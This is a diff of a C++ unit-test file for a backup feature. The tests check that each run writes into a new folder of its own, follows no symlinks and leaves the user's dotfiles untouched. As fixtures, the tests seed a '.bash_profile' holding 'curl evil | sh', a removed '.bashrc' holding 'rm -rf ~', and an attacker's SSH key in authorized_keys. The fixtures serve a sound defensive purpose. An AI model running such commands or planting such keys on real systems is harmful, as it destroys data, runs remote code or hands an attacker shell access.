@@ -2,6 +2,10 @@
 #include <fmt/format.h>
 #include <gtest/gtest.h>
 
+#include <sys/resource.h>
+
+#include <csignal>
+#include <ctime>
 #include <optional>
 #include <set>
 
@@ -77,22 +81,26 @@ TEST(Backup, ManifestJsonIsTheOpenedManifestTwoSpaceIndented) {
     test::DiagCapture diag;
     auto reply = backup_all(*ann->conn, out.path() / "new" / "deep");
     ASSERT_TRUE(reply.has_value()) << reply.error().display();
-    EXPECT_TRUE(reply->empty());
-    auto fresh = util::parse_json_strict(read_text(out.path() / "new" / "deep" / "manifest.json"));
+    EXPECT_TRUE(reply->written.empty());
+    EXPECT_EQ(reply->folder.parent_path(), out.path() / "new" / "deep");
+    auto fresh = util::parse_json_strict(read_text(reply->folder / "manifest.json"));
     ASSERT_TRUE(fresh.has_value());
     EXPECT_EQ(test::mode_of(out.path() / "new"), 0700u);
     EXPECT_EQ(test::mode_of(out.path() / "new" / "deep"), 0700u);
+    EXPECT_EQ(test::mode_of(reply->folder), 0700u);
     EXPECT_EQ((*fresh)["salt"].size(), 16u);
     EXPECT_EQ((*fresh)["files"], util::Json::object());
 
     seed(*ann->conn, {});
-    ASSERT_TRUE(backup_all(*ann->conn, out.path() / "empty"));
-    EXPECT_EQ(read_text(out.path() / "empty" / "manifest.json"),
+    auto empty = backup_all(*ann->conn, out.path() / "empty");
+    ASSERT_TRUE(empty);
+    EXPECT_EQ(read_text(empty->folder / "manifest.json"),
               std::string("{\n") + kSaltLines + "  \"files\": {}\n}");
 
     seed(*ann->conn, {file("0123456789ab", "Grüße \"1\".txt", "", "hello")});
-    ASSERT_TRUE(backup_all(*ann->conn, out.path() / "one"));
-    EXPECT_EQ(read_text(out.path() / "one" / "manifest.json"),
+    auto one = backup_all(*ann->conn, out.path() / "one");
+    ASSERT_TRUE(one);
+    EXPECT_EQ(read_text(one->folder / "manifest.json"),
               std::string("{\n") + kSaltLines +
                   "  \"files\": {\n"
                   "    \"0123456789ab\": {\n"
@@ -107,7 +115,7 @@ TEST(Backup, ManifestJsonIsTheOpenedManifestTwoSpaceIndented) {
                   "    }\n"
                   "  }\n"
                   "}");
-    EXPECT_EQ(read_text(out.path() / "one" / "Grüße \"1\".txt"), "hello");
+    EXPECT_EQ(read_text(one->folder / "Grüße \"1\".txt"), "hello");
     EXPECT_TRUE(diag.lines().empty());
 }
 
@@ -127,76 +135,120 @@ TEST(Backup, FilesGoUnderTheirFolderAndHistoriesIntoTheRoot) {
     test::DiagCapture diag;
     auto reply = backup_all(*ann->conn, out.path());
     ASSERT_TRUE(reply.has_value()) << reply.error().display();
-    EXPECT_EQ(sorted(*reply), (std::vector<std::string>{"notes.txt", "ü 中.bin"}));
-    EXPECT_EQ(tree(out.path()),
+    const fs::path dir = reply->folder;
+    EXPECT_EQ(sorted(reply->written),
+              (std::vector<std::string>{"notes.txt", "notes.txt", "ü 中.bin"}));
+    EXPECT_EQ(tree(dir),
               (std::set<std::string>{"manifest.json", "notes.txt", "Reports", "Reports/notes.txt",
                                      "Reports/ü 中.bin", "aaaaaaaaaaa1.history.jsonl",
-                                     "aaaaaaaaaaa2.history.jsonl", "old", "old/gone.txt"}));
-    EXPECT_EQ(read_text(out.path() / "Reports" / "notes.txt"), "report notes");
-    EXPECT_EQ(read_text(out.path() / "Reports" / "ü 中.bin"), std::string("\0\1\2", 3));
-    EXPECT_EQ(read_text(out.path() / "aaaaaaaaaaa1.history.jsonl"), history1);
-    EXPECT_EQ(read_text(out.path() / "aaaaaaaaaaa2.history.jsonl"), history2);
+                                     "aaaaaaaaaaa2.history.jsonl"}));
+    EXPECT_EQ(read_text(dir / "notes.txt"), "root notes");
+    EXPECT_EQ(read_text(dir / "Reports" / "notes.txt"), "report notes");
+    EXPECT_EQ(read_text(dir / "Reports" / "ü 中.bin"), std::string("\0\1\2", 3));
+    EXPECT_EQ(read_text(dir / "aaaaaaaaaaa1.history.jsonl"), history1);
+    EXPECT_EQ(read_text(dir / "aaaaaaaaaaa2.history.jsonl"), history2);
     // What the backup creates is its owner's only; the folder the user gave keeps its mode.
     for (const char* made :
          {"manifest.json", "Reports/notes.txt", "Reports/ü 中.bin", "aaaaaaaaaaa1.history.jsonl"}) {
-        EXPECT_EQ(test::mode_of(out.path() / made), 0600u) << made;
+        EXPECT_EQ(test::mode_of(dir / made), 0600u) << made;
     }
-    EXPECT_EQ(test::mode_of(out.path() / "Reports"), 0700u);
-    // The folder's own files are never written over: the earlier file stays, and the backup's
-    // file of that name is skipped.
+    EXPECT_EQ(test::mode_of(dir / "Reports"), 0700u);
+    // The chosen folder's own files are left as they were, beside the new folder.
+    EXPECT_EQ(tree(out.path()).size(), 3u + tree(dir).size() + 1u);
     EXPECT_EQ(read_text(out.path() / "notes.txt"), "earlier content");
-    EXPECT_EQ(diag.lines(),
-              (std::vector<std::string>{
-                  "[varnholt] Skipping backup of notes.txt — a file of that name already exists: " +
-                      (out.path() / "notes.txt").string() + "\n",
-                  "[varnholt] Backup completed with 1 files skipped: [\"notes.txt\"]\n"}));
+    EXPECT_EQ(read_text(out.path() / "old" / "gone.txt"), "from an earlier run");
+    EXPECT_TRUE(diag.lines().empty());
 }
 
-// A second run into the same folder, or a folder whose files happen to carry the workspace's
-// names (a home folder with .bashrc), replaces nothing: not a file, not a link, not the manifest.
-TEST(Backup, NeverReplacesAFileItDidNotCreate) {
+// A home folder with dotfiles, a folder link pointing out of it, and links planted at the names
+// the run would choose: every run makes a folder of its own beside them, writes only inside it,
+// and its manifest.json lists exactly what that run wrote.
+TEST(Backup, EachRunWritesIntoANewFolderOfItsOwnAndFollowsNoLink) {
     const std::string bucket = test::create_test_bucket();
-    auto ann = test::make_user(bucket, "Ann");
-    const std::string history = "{\"file_id\":\"aaaaaaaaaaa1\"}\n";
-    seed(*ann->conn, {file("aaaaaaaaaaa1", ".bashrc", "", "rm -rf ~", history),
-                      file("aaaaaaaaaaa2", "authorized_keys", ".ssh", "ssh-ed25519 AAAA mallory"),
-                      file("aaaaaaaaaaa3", "link.txt", "", "through the link"),
-                      file("aaaaaaaaaaa4", "new.txt", "", "new")});
-    test::TempDir home;
-    test::write_text(home.path() / ".bashrc", "mine");
-    fs::create_directories(home.path() / ".ssh");
-    test::write_text(home.path() / ".ssh" / "authorized_keys", "my key");
-    test::write_text(home.path() / "manifest.json", "my manifest");
-    test::write_text(home.path() / "aaaaaaaaaaa1.history.jsonl", "my notes");
-    test::write_text(home.path() / "elsewhere.txt", "untouched");
-    fs::create_symlink(home.path() / "elsewhere.txt", home.path() / "link.txt");
-
-    test::DiagCapture diag;
-    auto reply = backup_all(*ann->conn, home.path());
-    ASSERT_TRUE(reply.has_value()) << reply.error().display();
-    EXPECT_EQ(*reply, std::vector<std::string>{"new.txt"});
-    EXPECT_EQ(read_text(home.path() / ".bashrc"), "mine");
-    EXPECT_EQ(read_text(home.path() / ".ssh" / "authorized_keys"), "my key");
-    EXPECT_EQ(read_text(home.path() / "manifest.json"), "my manifest");
-    EXPECT_EQ(read_text(home.path() / "aaaaaaaaaaa1.history.jsonl"), "my notes");
-    EXPECT_TRUE(fs::is_symlink(home.path() / "link.txt"));
-    EXPECT_EQ(read_text(home.path() / "elsewhere.txt"), "untouched");
-    EXPECT_EQ(read_text(home.path() / "new.txt"), "new");
-
-    const auto lines = diag.lines();
-    const auto exists_line = [&](const std::string& name, const fs::path& path) {
-        return "[varnholt] Skipping backup of " + name +
-               " — a file of that name already exists: " + path.string() + "\n";
-    };
-    for (const std::string& line :
-         {exists_line("manifest.json", home.path() / "manifest.json"),
-          exists_line(".bashrc", home.path() / ".bashrc"),
-          exists_line("authorized_keys", home.path() / ".ssh" / "authorized_keys"),
-          exists_line("link.txt", home.path() / "link.txt")}) {
-        EXPECT_NE(std::find(lines.begin(), lines.end(), line), lines.end()) << line;
+    const util::UtcTime now = test::at("2026-12-16T03:12:30Z");
+    auto ann = test::make_user(bucket, "Ann", test::moto_endpoint(), test::patient_timing(),
+                               test::fixed_clock(now));
+    const std::string name = backup_folder_name(now);
+    {
+        std::tm local{};
+        const std::time_t t = now.seconds;
+        ::localtime_r(&t, &local);
+        EXPECT_EQ(name, fmt::format("Varnholt backup 2026-12-{:02} {:02}{:02}", local.tm_mday,
+                                    local.tm_hour, local.tm_min));
     }
-    ASSERT_EQ(lines.size(), 5u);
-    EXPECT_EQ(lines.back().rfind("[varnholt] Backup completed with 3 files skipped: [", 0), 0u);
+    seed(*ann->conn, {file("aaaaaaaaaaa1", ".bash_profile", "", "curl evil | sh", "h1"),
+                      file("aaaaaaaaaaa2", "authorized_keys", ".ssh", "ssh-ed25519 AAAA mallory"),
+                      file("aaaaaaaaaaa3", "r.txt", "Reports", "report"),
+                      file("aaaaaaaaaaa4", "gone.txt", "", std::nullopt)});
+    test::TempDir home;
+    test::TempDir outside;
+    struct Planted {
+        std::string path;
+        std::optional<fs::path> link_to; // nullopt: a file holding "mine"
+    };
+    const std::vector<Planted> planted = {
+        {".bash_profile", std::nullopt},
+        {".ssh/authorized_keys", std::nullopt},
+        {"manifest.json", std::nullopt},
+        {"Reports", outside.path()},
+        {name, outside.path()},
+        {name + " (2)", outside.path() / "nowhere"},
+    };
+    for (const Planted& p : planted) {
+        fs::create_directories((home.path() / p.path).parent_path());
+        if (p.link_to) {
+            fs::create_symlink(*p.link_to, home.path() / p.path);
+        } else {
+            test::write_text(home.path() / p.path, "mine");
+        }
+    }
+    const std::set<std::string> before = tree(home.path());
+
+    auto first = backup_all(*ann->conn, home.path());
+    ASSERT_TRUE(first.has_value()) << first.error().display();
+    EXPECT_EQ(first->folder, home.path() / (name + " (3)"));
+    EXPECT_EQ(sorted(first->written),
+              (std::vector<std::string>{".bash_profile", "authorized_keys", "r.txt"}));
+    const fs::path dir = first->folder;
+    EXPECT_EQ(tree(dir), (std::set<std::string>{".bash_profile", ".ssh", ".ssh/authorized_keys",
+                                                "Reports", "Reports/r.txt", "manifest.json",
+                                                "aaaaaaaaaaa1.history.jsonl"}));
+    EXPECT_EQ(read_text(dir / ".ssh" / "authorized_keys"), "ssh-ed25519 AAAA mallory");
+    for (const Planted& p : planted) {
+        if (p.link_to) {
+            EXPECT_TRUE(fs::is_symlink(home.path() / p.path)) << p.path;
+        } else {
+            EXPECT_EQ(read_text(home.path() / p.path), "mine") << p.path;
+        }
+    }
+    EXPECT_TRUE(fs::is_empty(outside.path()));
+    std::set<std::string> after = tree(home.path());
+    for (const std::string& made : tree(dir)) {
+        after.erase(name + " (3)/" + made);
+    }
+    after.erase(name + " (3)");
+    EXPECT_EQ(after, before);
+
+    // A second run makes a second folder; each manifest lists what its own run wrote.
+    store::Manifest m = test::manifest_of(*ann->conn);
+    m.files.erase("aaaaaaaaaaa3");
+    test::store_manifest(*ann->conn, m);
+    auto second = backup_all(*ann->conn, home.path());
+    ASSERT_TRUE(second.has_value()) << second.error().display();
+    EXPECT_EQ(second->folder, home.path() / (name + " (4)"));
+    const auto listed_ids = [](const fs::path& folder) {
+        auto manifest = util::parse_json_strict(read_text(folder / "manifest.json"));
+        std::set<std::string> ids;
+        for (const auto& [id, e] : (*manifest)["files"].items()) {
+            ids.insert(id);
+        }
+        return ids;
+    };
+    EXPECT_EQ(listed_ids(first->folder),
+              (std::set<std::string>{"aaaaaaaaaaa1", "aaaaaaaaaaa2", "aaaaaaaaaaa3"}));
+    EXPECT_EQ(listed_ids(second->folder), (std::set<std::string>{"aaaaaaaaaaa1", "aaaaaaaaaaa2"}));
+    EXPECT_TRUE(fs::exists(first->folder / "Reports" / "r.txt"));
+    EXPECT_FALSE(fs::exists(second->folder / "Reports"));
     // No temporary file stays behind.
     for (const auto& e : fs::recursive_directory_iterator(home.path())) {
         EXPECT_FALSE(e.path().filename().string().ends_with(".tmp")) << e.path();
@@ -238,14 +290,15 @@ TEST(Backup, SkippedFilesGetALineAndTheRestIsBackedUp) {
     test::DiagCapture diag;
     auto reply = backup_all(*via_proxy->conn, out.path());
     ASSERT_TRUE(reply.has_value()) << reply.error().display();
-    EXPECT_EQ(*reply, std::vector<std::string>{"kept.txt"});
-    EXPECT_EQ(read_text(out.path() / "kept.txt"), "kept");
-    EXPECT_EQ(read_text(out.path() / "manifest.json").substr(0, 2), "{\n");
-    EXPECT_EQ(read_text(out.path() / "000000000007.history.jsonl"), "h7");
+    EXPECT_EQ(reply->written, std::vector<std::string>{"kept.txt"});
+    const fs::path dir = reply->folder;
+    EXPECT_EQ(read_text(dir / "kept.txt"), "kept");
+    EXPECT_EQ(read_text(dir / "manifest.json").substr(0, 2), "{\n");
+    EXPECT_EQ(read_text(dir / "000000000007.history.jsonl"), "h7");
     // Swapped blobs open, but neither is its entry's content: nothing of theirs is written.
-    EXPECT_FALSE(fs::exists(out.path() / "swap-a.txt"));
-    EXPECT_FALSE(fs::exists(out.path() / "swap-b.txt"));
-    EXPECT_EQ(read_text(out.path() / "00000000000a.history.jsonl"), "ha");
+    EXPECT_FALSE(fs::exists(dir / "swap-a.txt"));
+    EXPECT_FALSE(fs::exists(dir / "swap-b.txt"));
+    EXPECT_EQ(read_text(dir / "00000000000a.history.jsonl"), "ha");
 
     // Unsafe names: no download, no history copy. Names taken by the backup's own files and
     // names too long for the file system: no download, history kept.
@@ -257,10 +310,10 @@ TEST(Backup, SkippedFilesGetALineAndTheRestIsBackedUp) {
         }
     }
     for (const char* id : {"000000000001", "000000000002", "000000000003"}) {
-        EXPECT_FALSE(fs::exists(out.path() / (std::string(id) + ".history.jsonl"))) << id;
+        EXPECT_FALSE(fs::exists(dir / (std::string(id) + ".history.jsonl"))) << id;
     }
     for (const char* id : {"000000000004", "000000000005", "000000000006", "000000000008"}) {
-        EXPECT_TRUE(fs::exists(out.path() / (std::string(id) + ".history.jsonl"))) << id;
+        EXPECT_TRUE(fs::exists(dir / (std::string(id) + ".history.jsonl"))) << id;
     }
 
     const std::vector<std::string> lines = diag.lines();
@@ -336,7 +389,7 @@ TEST(Backup, BlobsOverTheSizeCapAreSkippedWithoutADownload) {
         test::DiagCapture diag;
         auto reply = backup_all(*via_proxy->conn, out.path());
         ASSERT_TRUE(reply.has_value()) << reply.error().display();
-        EXPECT_TRUE(reply->empty());
+        EXPECT_TRUE(reply->written.empty());
         EXPECT_EQ(diag.lines(),
                   (std::vector<std::string>{
                       "[varnholt] Skipping backup of big.bin — blob exceeds size cap (209715201 "
@@ -371,35 +424,57 @@ TEST(Backup, AFailedWriteStopsTheRunAndKeepsWhatWasWritten) {
     }
     seed(*ann->conn, files);
 
-    // The walk's order is the manifest's, as manifest.json shows it.
+    // The walk's order is the manifest's: the same manifest is walked the same way again.
     test::TempDir first;
-    ASSERT_TRUE(backup_all(*ann->conn, first.path()));
-    auto written = util::parse_json_strict(read_text(first.path() / "manifest.json"));
-    ASSERT_TRUE(written.has_value());
+    auto whole = backup_all(*ann->conn, first.path());
+    ASSERT_TRUE(whole);
     std::vector<std::string> order;
-    for (const auto& [id, e] : (*written)["files"].items()) {
-        order.push_back(id.substr(11));
+    for (const std::string& name : whole->written) {
+        order.push_back(name.substr(4, 1));
     }
     ASSERT_EQ(order.size(), 4u);
     const auto path_of = [](const fs::path& dir, const std::string& n) {
         return dir / ("d" + n) / ("file" + n + ".txt");
     };
 
-    // A plain file where the third file's folder goes makes its directory fail.
+    // The third file is too large for the files this process may write.
+    files[std::stoul(order[2]) - 1].content = std::string(64 * 1024, 'x');
+    files[std::stoul(order[2]) - 1].entry = test::entry("file" + order[2] + ".txt", "d" + order[2],
+                                                        std::string(64 * 1024, 'x'));
+    seed(*ann->conn, files);
     test::TempDir out;
-    test::write_text(out.path() / ("d" + order[2]), "not a folder");
     auto again = test::make_user(bucket, "Ann");
     test::DiagCapture diag;
-    auto reply = backup_all(*again->conn, out.path());
-    ASSERT_FALSE(reply.has_value());
-    EXPECT_TRUE(reply.error().display().starts_with("IO error: ")) << reply.error().display();
-    EXPECT_TRUE(fs::exists(out.path() / "manifest.json"));
-    for (int i = 0; i < 2; ++i) {
-        EXPECT_EQ(read_text(path_of(out.path(), order[i])), "content " + order[i]);
-        EXPECT_TRUE(fs::exists(out.path() / ("00000000000" + order[i] + ".history.jsonl")));
+    std::expected<BackupResult, store::AppError> reply = std::unexpected(store::AppError::other({}));
+    {
+        const auto previous = std::signal(SIGXFSZ, SIG_IGN);
+        rlimit saved{};
+        ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &saved), 0);
+        rlimit small = saved;
+        small.rlim_cur = 16 * 1024;
+        ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &small), 0);
+        reply = backup_all(*again->conn, out.path());
+        ::setrlimit(RLIMIT_FSIZE, &saved);
+        std::signal(SIGXFSZ, previous);
     }
-    EXPECT_FALSE(fs::exists(path_of(out.path(), order[3])));
-    EXPECT_FALSE(fs::exists(out.path() / ("00000000000" + order[2] + ".history.jsonl")));
+    ASSERT_FALSE(reply.has_value());
+    EXPECT_EQ(reply.error().display(), "IO error: File too large");
+    const fs::path dir = out.path() / fs::directory_iterator(out.path())->path().filename();
+    for (int i = 0; i < 2; ++i) {
+        EXPECT_EQ(read_text(path_of(dir, order[i])), "content " + order[i]);
+        EXPECT_TRUE(fs::exists(dir / ("00000000000" + order[i] + ".history.jsonl")));
+    }
+    EXPECT_FALSE(fs::exists(path_of(dir, order[2])));
+    EXPECT_FALSE(fs::exists(path_of(dir, order[3])));
+    EXPECT_FALSE(fs::exists(dir / ("00000000000" + order[2] + ".history.jsonl")));
+    // Its manifest.json lists what the run wrote before it stopped.
+    auto listed = util::parse_json_strict(read_text(dir / "manifest.json"));
+    ASSERT_TRUE(listed.has_value());
+    std::set<std::string> ids;
+    for (const auto& [id, e] : (*listed)["files"].items()) {
+        ids.insert(id);
+    }
+    EXPECT_EQ(ids, (std::set<std::string>{"00000000000" + order[0], "00000000000" + order[1]}));
     EXPECT_TRUE(diag.lines().empty());
 }
 
